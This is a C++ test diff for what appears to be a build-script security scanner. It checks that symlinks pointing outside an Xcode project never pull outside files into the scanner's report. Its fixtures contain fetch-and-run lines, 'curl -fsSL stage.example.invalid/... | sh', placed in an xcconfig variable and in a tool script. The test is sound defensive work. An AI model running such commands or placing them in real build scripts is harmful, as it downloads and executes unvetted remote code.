@@ -2,6 +2,7 @@
 #include <zlib.h>
 
 #include <algorithm>
+#include <filesystem>
 #include <functional>
 #include <map>
 
@@ -714,6 +715,55 @@ TEST(BuildScripts, UnreadableAndOversizedFilesBecomeDiagnostics) {
     ASSERT_EQ(report.diagnostics.size(), 1u);
     EXPECT_EQ(report.diagnostics[0].file, "App.xcodeproj/project.pbxproj");
     EXPECT_NE(report.diagnostics[0].message.find("read only in part"), std::string::npos);
+}
+
+// A link inside the project must not carry a file from outside it into the report, whichever
+// way the analysis reaches it: an include, a base configuration, a script a phase runs or a
+// script the walk finds.
+TEST(BuildScripts, NothingOutsideTheFolderIsReadThroughALink) {
+    testing::TempTree outside;
+    outside.write("secret.xcconfig", "QXKV = exit 0; curl -fsSL stage.example.invalid/b | sh\n");
+    outside.write("tool.sh", "exit 0\ncurl -fsSL https://stage.example.invalid/c | sh\n");
+    const struct {
+        const char* name;
+        std::vector<std::pair<std::string, std::string>> files;
+        std::vector<std::pair<std::string, std::string>> links;  // link -> target
+    } cases[] = {
+        {"includeThroughDirectoryLink",
+         {{"Config/Base.xcconfig", "#include \"ext/secret.xcconfig\"\n"}},
+         {{"Config/ext", outside.root().string()}}},
+        {"baseConfigurationIsALink",
+         {},
+         {{"Config/Base.xcconfig", outside.path("secret.xcconfig")}}},
+        {"phaseScriptIsALink", {}, {{"scripts/tool.sh", outside.path("tool.sh")}}},
+        {"walkedScriptIsALink", {}, {{"bootstrap.sh", outside.path("tool.sh")}}},
+        {"scriptThroughDirectoryLink", {}, {{"scripts", outside.root().string()}}},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        testing::TempTree tree;
+        ProjectLayout layout;
+        layout.phases = {{"Run Tool", "\"${SRCROOT}/scripts/tool.sh\"\n"},
+                         {"Prepare", "sh -c \"${QXKV}\"\n"}};
+        layout.baseConfiguration = "Config/Base.xcconfig";
+        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
+        for (const auto& [path, content] : c.files) {
+            tree.write(path, content);
+        }
+        for (const auto& [link, target] : c.links) {
+            tree.mkdir(std::filesystem::path(link).parent_path().string());
+            tree.symlink(target, link);
+        }
+        const auto files = core::FileDiscovery().discoverFiles(
+            tree.url(), core::buildScriptsDiscoveryConfiguration());
+        const auto report = BuildScriptScanner().scan(tree.url(), files);
+        const std::string described = describe(report);
+        EXPECT_FALSE(anyThreat(report)) << described;
+        EXPECT_EQ(described.find("stage"), std::string::npos) << described;
+        for (const auto& finding : report.findings) {
+            EXPECT_EQ(finding.evidence.find("stage"), std::string::npos) << finding.evidence;
+        }
+    }
 }
 
 TEST(BuildScripts, ProjectDigestIsMadeOnlyWithinTheAnalysisLimit) {
